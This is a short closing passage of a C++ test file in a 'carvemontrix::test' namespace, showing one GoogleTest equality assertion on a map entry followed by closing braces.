      EXPECT_EQ(now.at(name), kept) << name;
    }
  }
}

}  // namespace
}  // namespace carvemontrix::test
